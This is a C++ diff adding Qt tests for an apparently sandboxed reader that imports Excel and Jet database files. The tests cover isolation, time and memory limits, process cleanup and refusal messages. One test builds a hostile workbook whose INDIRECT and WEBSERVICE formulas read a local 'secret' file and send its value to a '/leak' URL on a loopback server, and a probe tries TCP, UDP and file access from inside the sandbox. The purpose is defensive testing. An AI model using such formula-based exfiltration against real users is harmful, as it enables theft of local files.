@@ -15,8 +15,21 @@
 #include <QFile>
 #include <QJsonArray>
 #include <QJsonDocument>
+#include <QProcess>
+#include <QTcpServer>
+#include <QUdpSocket>
 #include <QTemporaryDir>
 #include <QtTest>
+
+#include "support/LoopbackServer.h"
+
+#include <csignal>
+#include <fcntl.h>
+#include <sys/file.h>
+#include <sys/stat.h>
+#include <sys/types.h>
+#include <unistd.h>
+#include <utime.h>
 
 using namespace talvex;
 using talvex::test::runTool;
@@ -146,6 +159,22 @@ private slots:
     void hostileFilesThroughTheReader_data();
     void hostileFilesThroughTheReader();
     void walAnswersFileIsReadFromItsCopy();
+
+    void linksReachNothingOutside();
+    void shutInReaderReachesNothing();
+    void sealHoldsWithoutNamespaces();
+    void xlsIsRefusedWhereTheReaderCannotBeShutIn();
+    void everyReadEndsOnTime_data();
+    void everyReadEndsOnTime();
+    void killedReaderTakesItsConverterAlong();
+    void converterDiesWithTheReaderItself();
+    void nothingOutlivesAKilledProgram();
+    void abandonedFoldersAreRemovedAtStart();
+    void onlyRegularFilesAreRead_data();
+    void onlyRegularFilesAreRead();
+    void refusalsSayWhatIsWrong_data();
+    void refusalsSayWhatIsWrong();
+    void workbooksImportQuickly();
 
     void jetLayerReadsFixtureLikeMdbExport();
     void jetTextsAreUtf8WhateverTheEnvironment();
@@ -531,6 +560,7 @@ void TestReaders::readerFaultsEndInTheirReason_data()
     QTest::newRow("hang past the deadline") << QByteArray("hang") << int(reader::Fault::DeadlinePassed);
     QTest::newRow("spin past the processor time") << QByteArray("spin") << int(reader::Fault::CpuLimit);
     QTest::newRow("memory past the limit") << QByteArray("memory") << int(reader::Fault::MemoryLimit);
+    QTest::newRow("memory past the limit in a C library") << QByteArray("memory-in-c") << int(reader::Fault::MemoryLimit);
     QTest::newRow("endless output") << QByteArray("flood") << int(reader::Fault::BadReply);
     QTest::newRow("malformed reply") << QByteArray("garbage") << int(reader::Fault::BadReply);
     QTest::newRow("no reader program") << QByteArray() << int(reader::Fault::NotStarted);
@@ -811,5 +841,461 @@ void TestReaders::badAnswersFilesAreRefused()
     QVERIFY(!answersfile::readAnswersFile(file).has_value());
 }
 
-QTEST_GUILESS_MAIN(TestReaders)
+namespace {
+
+// Processes whose process group is `group`, with their command names.
+QStringList processesInGroup(qint64 group)
+{
+    QStringList found;
+    for (const QString& pid : QDir(QStringLiteral("/proc")).entryList(QDir::Dirs)) {
+        bool numeric = false;
+        pid.toLongLong(&numeric);
+        if (!numeric)
+            continue;
+        QFile stat(QStringLiteral("/proc/%1/stat").arg(pid));
+        if (!stat.open(QIODevice::ReadOnly))
+            continue;
+        const QByteArray line = stat.readAll();
+        const qsizetype close = line.lastIndexOf(')');
+        const QList<QByteArray> fields = line.mid(close + 2).split(' ');
+        // state, ppid, pgrp: a zombie has ended already
+        if (fields.size() > 2 && fields.at(0) != "Z" && fields.at(2).toLongLong() == group)
+            found << QString::fromUtf8(line.mid(line.indexOf('(') + 1, close - line.indexOf('(') - 1));
+    }
+    return found;
+}
+
+// The children of a process that are still running.
+QList<qint64> childrenOf(qint64 parent)
+{
+    QList<qint64> found;
+    for (const QString& pid : QDir(QStringLiteral("/proc")).entryList(QDir::Dirs)) {
+        QFile stat(QStringLiteral("/proc/%1/stat").arg(pid));
+        if (!stat.open(QIODevice::ReadOnly))
+            continue;
+        const QByteArray line = stat.readAll();
+        const QList<QByteArray> fields = line.mid(line.lastIndexOf(')') + 2).split(' ');
+        if (fields.size() > 1 && fields.at(0) != "Z" && fields.at(1).toLongLong() == parent)
+            found << pid.toLongLong();
+    }
+    return found;
+}
+
+bool processRuns(qint64 pid)
+{
+    QFile stat(QStringLiteral("/proc/%1/stat").arg(pid));
+    if (!stat.open(QIODevice::ReadOnly))
+        return false;
+    const QByteArray line = stat.readAll();
+    return line.mid(line.lastIndexOf(')') + 2, 1) != "Z";
+}
+
+const QString VolatileXls = QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/volatile.xls");
+
+} // namespace
+
+void TestReaders::linksReachNothingOutside()
+{
+    // A hostile sender's workbook: cells that fetch a web address on the
+    // loopback listener, and one that reads a spreadsheet elsewhere on this
+    // computer, each with a harmless value stored in the file. Converted
+    // without the seal, LibreOffice asks the listener for the links.
+    test::LoopbackServer server;
+    QVERIFY(server.listening());
+    server.answer = [](const test::ServerRequest&) { return test::ServerAnswer::http(200, "OK", "4"); };
+    const QString secret = m_maker.dir() + QStringLiteral("/secret.ods");
+    const QString web = server.url(QStringLiteral("/x.ods"));
+    QJsonObject cells;
+    cells.insert(QStringLiteral("C2"), QJsonObject{{QStringLiteral("formula"), QStringLiteral("of:=INDIRECT(\"'%1'#$Sheet1.A1\")").arg(web)},
+                                                  {QStringLiteral("value"), 2}});
+    cells.insert(QStringLiteral("C3"), QJsonObject{{QStringLiteral("formula"), QStringLiteral("of:=WEBSERVICE(\"%1\")").arg(server.url(QStringLiteral("/w")))},
+                                                  {QStringLiteral("value"), 3}});
+    cells.insert(QStringLiteral("C4"), QJsonObject{{QStringLiteral("formula"),
+                                                    QStringLiteral("of:=INDIRECT(\"'%1'#$Sheet1.A1\")").arg(QUrl::fromLocalFile(secret).toString())},
+                                                   {QStringLiteral("value"), 1}});
+    // The next address carries what the local link read.
+    cells.insert(QStringLiteral("C5"), QJsonObject{{QStringLiteral("formula"), QStringLiteral("of:=WEBSERVICE(\"%1?\"&[.C4])").arg(server.url(QStringLiteral("/leak")))},
+                                                  {QStringLiteral("value"), 4}});
+    const QJsonObject recipe{{QStringLiteral("cells"), cells},
+                             {QStringLiteral("other"), QJsonObject{{QStringLiteral("path"), secret}, {QStringLiteral("value"), 5}}}};
+    const QString book = m_maker.dir() + QStringLiteral("/links.xls");
+    int rc = -1;
+    runTool(QStringLiteral(TALVEX_PYTHON),
+            {QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/make_link_workbook.py"), book,
+             QString::fromUtf8(QJsonDocument(recipe).toJson(QJsonDocument::Compact))},
+            &rc);
+    QCOMPARE(rc, 0);
+    QVERIFY(QFile::exists(book) && QFile::exists(secret));
+    QVERIFY(server.requests.isEmpty());
+
+    const reader::Outcome o = reader::readFile(reader::Job::Workbook, book);
+    QTest::qWait(200); // a request on its way would arrive now
+    QCOMPARE(server.requests.size(), 0);
+    // Refused, or the values the file itself holds; never what a link reached.
+    if (o.hasReply() && o.reply.refusal.isEmpty()) {
+        for (const auto& [item, stored] : {std::pair{1, "2"}, {2, "3"}, {3, "1"}, {4, "4"}}) {
+            const QString cell = o.reply.cells.cells[item];
+            QVERIFY2(cell == QLatin1String(stored) || !excelimport::recodeCell(item, cell) || cell.isEmpty(),
+                     qPrintable(QStringLiteral("C%1 read %2").arg(item + 1).arg(cell)));
+        }
+        QVERIFY(!excelimport::checkTemplateCells(o.reply.cells) || o.reply.cells.cells[3] != u"5");
+    }
+}
+
+void TestReaders::shutInReaderReachesNothing()
+{
+    // The reader itself, once shut in, tries the loopback listener by TCP
+    // and UDP, a file outside its folder (this test's own source) and a
+    // new file beside this test program.
+    QTcpServer tcp;
+    QVERIFY(tcp.listen(QHostAddress::LocalHost, 0));
+    QUdpSocket udp;
+    QVERIFY(udp.bind(QHostAddress::LocalHost, tcp.serverPort()));
+    const QString outside = QStringLiteral(TALVEX_SOURCE_DIR "/tests/core/tst_readers.cpp");
+    const QString made = QCoreApplication::applicationDirPath() + QStringLiteral("/made-by-the-reader");
+    QFile::remove(made);
+    QTemporaryDir priv(m_temp.filePath(QStringLiteral("talvex-reader-XXXXXX")));
+    QProcess p;
+    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
+    env.insert(QStringLiteral("TALVEX_READER_FAULT"), QStringLiteral("probe"));
+    env.insert(QStringLiteral("TALVEX_READER_PROBE"), QStringLiteral("%1;%2;%3").arg(tcp.serverPort()).arg(outside, made));
+    p.setProcessEnvironment(env);
+    p.start(reader::ReaderProcess::defaultProgram(),
+            {QStringLiteral("--answers"), QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/jet4-sample.mdb"),
+             QStringLiteral("--private"), priv.path(), QStringLiteral("--max-file-bytes"), QStringLiteral("1000000")});
+    QVERIFY(p.waitForFinished(10000));
+    QCOMPARE(p.readAllStandardOutput(), QByteArray("tcp:refused udp:refused read:refused write:refused"));
+    QTest::qWait(100);
+    QVERIFY(!tcp.hasPendingConnections());
+    QVERIFY(!udp.hasPendingDatagrams());
+    QVERIFY(!QFile::exists(made));
+}
+
+void TestReaders::sealHoldsWithoutNamespaces()
+{
+    // A system that refuses namespaces to an unprivileged user: the socket
+    // filter and the file-system rules alone shut the reader in, LibreOffice
+    // still converts (its pipe in the shared temporary folder), and that
+    // pipe goes with the read.
+    qputenv("TALVEX_READER_FAULT", "no-namespaces");
+    const auto pipes = [] {
+        return QDir(QStringLiteral("/tmp")).entryList({QStringLiteral("OSL_PIPE_%1_*").arg(::getuid())}, QDir::System);
+    };
+    const QStringList before = pipes();
+    const auto formulas = importThroughReader(QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/formulas.xls"));
+    QVERIFY2(formulas, qPrintable(formulas ? QString() : formulas.error().reason));
+    QCOMPARE(pipes(), before);
+
+    // The probe of the shut-in reader reaches nothing either.
+    QTcpServer tcp;
+    QVERIFY(tcp.listen(QHostAddress::LocalHost, 0));
+    const QString made = QCoreApplication::applicationDirPath() + QStringLiteral("/made-by-the-reader");
+    QTemporaryDir priv(m_temp.filePath(QStringLiteral("talvex-reader-XXXXXX")));
+    QProcess p;
+    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
+    env.insert(QStringLiteral("TALVEX_READER_FAULT"), QStringLiteral("probe"));
+    env.insert(QStringLiteral("TALVEX_READER_PROBE"), QStringLiteral("%1;%2;%3").arg(tcp.serverPort())
+                   .arg(QStringLiteral(TALVEX_SOURCE_DIR "/tests/core/tst_readers.cpp"), made));
+    p.setProcessEnvironment(env);
+    p.start(reader::ReaderProcess::defaultProgram(),
+            {QStringLiteral("--answers"), QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/jet4-sample.mdb"),
+             QStringLiteral("--private"), priv.path(), QStringLiteral("--max-file-bytes"), QStringLiteral("1000000")});
+    QVERIFY(p.waitForFinished(10000));
+    QCOMPARE(p.readAllStandardOutput(), QByteArray("tcp:refused udp:refused read:refused write:refused"));
+    QVERIFY(!tcp.hasPendingConnections());
+}
+
+void TestReaders::xlsIsRefusedWhereTheReaderCannotBeShutIn()
+{
+    // Where the kernel cannot shut the reader in, an .xls is never handed
+    // to LibreOffice; workbooks and answers files read by our own code are.
+    qputenv("TALVEX_READER_FAULT", "unsealed");
+    const reader::Outcome xls = reader::readFile(reader::Job::Workbook, QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/formulas.xls"));
+    QCOMPARE(int(xls.fault), int(reader::Fault::NotSealed));
+    QVERIFY(reader::faultText(xls.fault).contains(QStringLiteral("xls")));
+    test::TempDataFolder tmp;
+    QVERIFY(tmp.ok());
+    const reader::Outcome xlsx = reader::readFile(reader::Job::Workbook, tmp.path(excelimport::TemplateFileName));
+    QVERIFY2(xlsx.hasReply() && xlsx.reply.refusal.isEmpty(), qPrintable(xlsx.detail + xlsx.reply.refusal));
+    QVERIFY(excelimport::checkTemplateCells(xlsx.reply.cells));
+}
+
+void TestReaders::everyReadEndsOnTime_data()
+{
+    QTest::addColumn<int>("job");
+    QTest::addColumn<QString>("file");
+    QTest::addColumn<QByteArray>("fault");
+    QTest::addColumn<QList<int>>("faults");
+    const QList<int> slow{int(reader::Fault::DeadlinePassed), int(reader::Fault::CpuLimit)};
+    // Volatile formulas LibreOffice would recalculate for minutes.
+    QTest::newRow("volatile .xls") << int(reader::Job::Workbook) << VolatileXls << QByteArray() << slow;
+    // A Jet file on which libmdb loops while its memory grows.
+    QTest::newRow("looping Jet file") << int(reader::Job::AnswersFile)
+                                      << QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/looping.mdb") << QByteArray()
+                                      << (slow + QList<int>{int(reader::Fault::MemoryLimit), int(reader::Fault::Crashed)});
+    // One found by fuzzing on which libmdb allocates until glib aborts (or,
+    // on a slower run, until its processor time is up): never a "crash".
+    QTest::newRow("Jet file that eats memory") << int(reader::Job::AnswersFile)
+                                               << QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/growing.mdb") << QByteArray()
+                                               << QList<int>{int(reader::Fault::MemoryLimit), int(reader::Fault::CpuLimit)};
+    QTest::newRow("reader that never answers") << int(reader::Job::AnswersFile)
+                                               << QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/jet4-sample.mdb")
+                                               << QByteArray("hang") << slow;
+}
+
+void TestReaders::everyReadEndsOnTime()
+{
+    QFETCH(int, job);
+    QFETCH(QString, file);
+    QFETCH(QByteArray, fault);
+    QFETCH(QList<int>, faults);
+    if (!fault.isEmpty())
+        qputenv("TALVEX_READER_FAULT", fault);
+    QElapsedTimer timer;
+    timer.start();
+    const reader::Outcome o = reader::readFile(reader::Job(job), file); // the limits the window uses
+    const qint64 took = timer.elapsed();
+    QVERIFY2(took < reader::Limits().deadlineMs + 1000, qPrintable(QString::number(took)));
+    QVERIFY2(faults.contains(int(o.fault)), qPrintable(QStringLiteral("%1: %2").arg(int(o.fault)).arg(o.detail)));
+    QVERIFY(!reader::faultText(o.fault).isEmpty());
+}
+
+void TestReaders::killedReaderTakesItsConverterAlong()
+{
+    // The reader killed while LibreOffice converts: nothing of the read is
+    // left running, and its private folder goes.
+    reader::ReaderProcess read;
+    QSignalSpy done(&read, &reader::ReaderProcess::finished);
+    read.start(reader::Job::Workbook, VolatileXls);
+    const qint64 group = read.processId();
+    QVERIFY(group > 0);
+    QTRY_VERIFY_WITH_TIMEOUT(processesInGroup(group).contains(QStringLiteral("soffice.bin")), 5000);
+    QVERIFY(::kill(pid_t(group), SIGKILL) == 0);
+    QVERIFY(done.wait(5000));
+    QCOMPARE(int(done.at(0).at(0).value<reader::Outcome>().fault), int(reader::Fault::CpuLimit));
+    QTest::qWait(2000);
+    QCOMPARE(processesInGroup(group), QStringList());
+}
+
+void TestReaders::converterDiesWithTheReaderItself()
+{
+    // Even with no one to end its group, LibreOffice ends when the reader
+    // does: the reader started by hand, then killed.
+    QTemporaryDir priv(m_temp.filePath(QStringLiteral("talvex-reader-XXXXXX")));
+    QProcess p;
+    p.setProgram(reader::ReaderProcess::defaultProgram());
+    p.setArguments({QStringLiteral("--workbook"), VolatileXls, QStringLiteral("--private"), priv.path(),
+                    QStringLiteral("--max-file-bytes"), QStringLiteral("1000000")});
+    p.setStandardOutputFile(QProcess::nullDevice());
+    p.start();
+    QVERIFY(p.waitForStarted());
+    QList<qint64> converter;
+    QTRY_VERIFY_WITH_TIMEOUT(!(converter = childrenOf(p.processId())).isEmpty(), 5000);
+    QVERIFY(processRuns(converter.first()));
+    p.kill();
+    QVERIFY(p.waitForFinished(2000));
+    QTRY_VERIFY_WITH_TIMEOUT(!processRuns(converter.first()), 2000);
+}
+
+void TestReaders::nothingOutlivesAKilledProgram()
+{
+    // This test program, started again as a stand-in for the program: it
+    // reads a workbook that keeps LibreOffice busy, and is killed.
+    QProcess program;
+    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
+    env.insert(QStringLiteral("TMPDIR"), m_temp.path());
+    program.setProcessEnvironment(env);
+    program.setProgram(QCoreApplication::applicationFilePath());
+    program.setArguments({QStringLiteral("--hold-a-read"), VolatileXls});
+    program.start();
+    QVERIFY(program.waitForStarted());
+    qint64 group = 0;
+    QTRY_VERIFY_WITH_TIMEOUT(!childrenOf(program.processId()).isEmpty(), 5000);
+    group = childrenOf(program.processId()).first();
+    QTRY_VERIFY_WITH_TIMEOUT(processesInGroup(group).contains(QStringLiteral("soffice.bin")), 5000);
+    const QStringList folders = QDir(m_temp.path()).entryList({QStringLiteral("talvex-reader-*")}, QDir::Dirs);
+    QCOMPARE(folders.size(), 1);
+    // While the program runs, a start of another leaves its folder alone.
+    QCOMPARE(reader::removeAbandonedFolders(m_temp.path()), 0);
+
+    ::kill(pid_t(program.processId()), SIGKILL);
+    QVERIFY(program.waitForFinished(2000));
+    QTest::qWait(2000);
+    QCOMPARE(processesInGroup(group), QStringList());
+    // Its folder, with the copy of the file, is left; the next start removes it.
+    QCOMPARE(QDir(m_temp.path()).entryList({QStringLiteral("talvex-reader-*")}, QDir::Dirs), folders);
+    QCOMPARE(reader::removeAbandonedFolders(m_temp.path()), 1);
+}
+
+void TestReaders::abandonedFoldersAreRemovedAtStart()
+{
+    QTemporaryDir temp;
+    const auto make = [&](const QString& name, bool lock) {
+        const QString dir = temp.filePath(name);
+        QDir().mkpath(dir + QStringLiteral("/converter-profile"));
+        QFile copy(dir + QStringLiteral("/file"));
+        copy.open(QIODevice::WriteOnly);
+        copy.write("a subject's answers");
+        if (lock) {
+            QFile l(dir + u'/' + reader::privateFolderLock());
+            l.open(QIODevice::WriteOnly);
+        }
+        return dir;
+    };
+    const QString stale = make(QStringLiteral("talvex-reader-aaaaaa"), true);
+    const QString live = make(QStringLiteral("talvex-reader-bbbbbb"), true);
+    const QString oldUnlocked = make(QStringLiteral("talvex-reader-cccccc"), false);
+    const QString newUnlocked = make(QStringLiteral("talvex-reader-dddddd"), false);
+    const QString foreign = make(QStringLiteral("talvex-readers"), true);
+    const QString other = make(QStringLiteral("someone-else-eeeeee"), true);
+    // A link of our name to a folder elsewhere is not followed.
+    const QString target = make(QStringLiteral("target"), true);
+    QVERIFY(QFile::link(target, temp.filePath(QStringLiteral("talvex-reader-ffffff"))));
+    const struct utimbuf longAgo{0, QDateTime::currentSecsSinceEpoch() - 3600};
+    QCOMPARE(::utime(QFile::encodeName(oldUnlocked).constData(), &longAgo), 0);
+
+    // The live folder's lock is held, as a running program holds it.
+    const int held = ::open(QFile::encodeName(live + u'/' + reader::privateFolderLock()).constData(), O_RDONLY | O_CLOEXEC);
+    QVERIFY(held >= 0 && ::flock(held, LOCK_EX) == 0);
+    QCOMPARE(reader::removeAbandonedFolders(temp.path()), 2);
+    ::close(held);
+    QVERIFY(!QFileInfo::exists(stale));
+    QVERIFY(!QFileInfo::exists(oldUnlocked));
+    for (const QString& kept : {live, newUnlocked, foreign, other, target + QStringLiteral("/file")})
+        QVERIFY2(QFileInfo::exists(kept), qPrintable(kept));
+    // Once its program is gone, the live folder goes too.
+    QCOMPARE(reader::removeAbandonedFolders(temp.path()), 1);
+    QVERIFY(!QFileInfo::exists(live));
+}
+
+void TestReaders::onlyRegularFilesAreRead_data()
+{
+    QTest::addColumn<QString>("file");
+    QTest::addColumn<int>("problem");
+    const QString fifo = m_maker.dir() + QStringLiteral("/pipe.xlsx");
+    QCOMPARE(::mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
+    QTest::newRow("named pipe") << fifo << int(reader::Problem::NotRegularFile);
+    QTest::newRow("folder") << m_maker.dir() << int(reader::Problem::NotRegularFile);
+    QTest::newRow("device") << QStringLiteral("/dev/zero") << int(reader::Problem::NotRegularFile);
+    QTest::newRow("missing") << m_maker.dir() + QStringLiteral("/none.xlsx") << int(reader::Problem::Unreadable);
+}
+
+void TestReaders::onlyRegularFilesAreRead()
+{
+    QFETCH(QString, file);
+    QFETCH(int, problem);
+    for (const reader::Job job : {reader::Job::Workbook, reader::Job::AnswersFile}) {
+        QElapsedTimer timer;
+        timer.start();
+        const reader::Outcome o = reader::readFile(job, file);
+        QVERIFY2(timer.elapsed() < 1000, qPrintable(QString::number(timer.elapsed())));
+        QVERIFY(o.hasReply());
+        QCOMPARE(int(o.reply.problem), problem);
+    }
+    // The reader itself opens nothing that could wait either (a regular
+    // file may be swapped for a pipe after the program looked at it).
+    if (QByteArray(QTest::currentDataTag()) == "named pipe") {
+        QTemporaryDir dir;
+        QElapsedTimer timer;
+        timer.start();
+        QCOMPARE(int(reader::copyRegularFile(file, dir.filePath(QStringLiteral("copy")), 1000)),
+                 int(reader::Problem::NotRegularFile));
+        QVERIFY(timer.elapsed() < 1000);
+    }
+}
+
+void TestReaders::refusalsSayWhatIsWrong_data()
+{
+    QTest::addColumn<QString>("file");
+    QTest::addColumn<int>("problem");
+    QTest::addColumn<int>("fault");
+    QTest::addColumn<QByteArray>("readerFault");
+    const int none = int(reader::Fault::None);
+    // A legacy workbook whose globals begin with the password record.
+    QFile formulas(QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/formulas.xls"));
+    QVERIFY(formulas.open(QIODevice::ReadOnly));
+    QByteArray protectedXls = formulas.readAll();
+    QCOMPARE(protectedXls.mid(1536, 8), QByteArray("\x09\x08\x10\x00\x00\x06\x05\x00", 8));
+    protectedXls[1556] = '\x2F';
+    QTest::newRow("password-protected .xls") << m_maker.file(QStringLiteral("protected.xls"), protectedXls)
+                                             << int(reader::Problem::PasswordProtected) << none << QByteArray();
+    // A workbook saved with a password: an OLE2 file holding the encrypted package.
+    QByteArray encrypted("\xD0\xCF\x11\xE0\xA1\xB1\x1A\xE1", 8);
+    encrypted += QByteArray(1024, '\0');
+    encrypted += QByteArray(reinterpret_cast<const char*>(u"EncryptedPackage"), 32) + QByteArray(2048, '\0');
+    QTest::newRow("password-protected .xlsx") << m_maker.file(QStringLiteral("encrypted.xlsx"), encrypted)
+                                              << int(reader::Problem::PasswordProtected) << none << QByteArray();
+    const QString ods = m_maker.dir() + QStringLiteral("/sheet.ods");
+    runTool(QStringLiteral(TALVEX_PYTHON),
+            {QStringLiteral("-c"),
+             QStringLiteral("import sys, zipfile\n"
+                            "z = zipfile.ZipFile(sys.argv[1], 'w')\n"
+                            "z.writestr(zipfile.ZipInfo('mimetype'), 'application/vnd.oasis.opendocument.spreadsheet')\n"
+                            "z.writestr('content.xml', '<office:document-content/>', zipfile.ZIP_DEFLATED)\n"),
+             ods});
+    QTest::newRow("OpenDocument spreadsheet") << ods << int(reader::Problem::OpenDocument) << none << QByteArray();
+    const QString zip = m_maker.dir() + QStringLiteral("/photos.xlsx");
+    runTool(QStringLiteral(TALVEX_PYTHON),
+            {QStringLiteral("-c"), QStringLiteral("import sys, zipfile\nzipfile.ZipFile(sys.argv[1], 'w').writestr('a.jpg', 'x')\n"), zip});
+    QTest::newRow("some other archive") << zip << int(reader::Problem::NotExcel) << none << QByteArray();
+    QTest::newRow("text") << m_maker.file(QStringLiteral("notes.xlsx"), "answers: 1 2 3\n") << int(reader::Problem::NotExcel)
+                          << none << QByteArray();
+    QTest::newRow("too large") << m_maker.file(QStringLiteral("large.xlsx"), QByteArray("PK\x03\x04", 4) + QByteArray(65 * 1024 * 1024, 'x'))
+                               << int(reader::Problem::TooLarge) << none << QByteArray();
+    QTest::newRow("too slow") << VolatileXls << int(reader::Problem::None) << int(reader::Fault::DeadlinePassed) << QByteArray();
+    QTest::newRow("out of memory") << QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/formulas.xls") << int(reader::Problem::None)
+                                   << int(reader::Fault::MemoryLimit) << QByteArray("memory");
+}
+
+void TestReaders::refusalsSayWhatIsWrong()
+{
+    QFETCH(QString, file);
+    QFETCH(int, problem);
+    QFETCH(int, fault);
+    QFETCH(QByteArray, readerFault);
+    if (!readerFault.isEmpty())
+        qputenv("TALVEX_READER_FAULT", readerFault);
+    const reader::Outcome o = reader::readFile(reader::Job::Workbook, file);
+    // Too slow is either limit: the clock's, or the processor time's.
+    QCOMPARE(o.fault == reader::Fault::CpuLimit ? int(reader::Fault::DeadlinePassed) : int(o.fault), fault);
+    QCOMPARE(int(o.reply.problem), problem);
+    // Each reason its own text.
+    QVERIFY(!(fault ? reader::faultText(o.fault) : reader::problemText(o.reply.problem)).isEmpty());
+}
+
+void TestReaders::workbooksImportQuickly()
+{
+    // The blank template and a filled-in .xls, timed from the start of the
+    // read to its reply (the conversion starts LibreOffice once).
+    test::TempDataFolder tmp;
+    QVERIFY(tmp.ok());
+    QElapsedTimer timer;
+    timer.start();
+    const auto blank = importThroughReader(tmp.path(excelimport::TemplateFileName));
+    const qint64 blankMs = timer.elapsed();
+    QVERIFY(blank);
+    timer.restart();
+    const auto filled = importThroughReader(QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/formulas.xls"));
+    const qint64 filledMs = timer.elapsed();
+    QVERIFY2(filled, qPrintable(filled ? QString() : filled.error().reason));
+    qInfo("blank template %lld ms, filled .xls %lld ms", blankMs, filledMs);
+    // Generous bounds: the suite runs beside other builds.
+    QVERIFY2(blankMs < 1000, qPrintable(QString::number(blankMs)));
+    QVERIFY2(filledMs < 3000, qPrintable(QString::number(filledMs)));
+}
+
+int main(int argc, char** argv)
+{
+    // Started by nothingOutlivesAKilledProgram: hold one read until killed.
+    if (argc == 3 && QByteArray(argv[1]) == "--hold-a-read") {
+        QCoreApplication app(argc, argv);
+        reader::ReaderProcess read;
+        read.start(reader::Job::Workbook, QString::fromLocal8Bit(argv[2]));
+        return app.exec();
+    }
+    QCoreApplication app(argc, argv);
+    TestReaders tc;
+    QTEST_SET_MAIN_SOURCE_PATH
+    return QTest::qExec(&tc, argc, argv);
+}
 #include "tst_readers.moc"
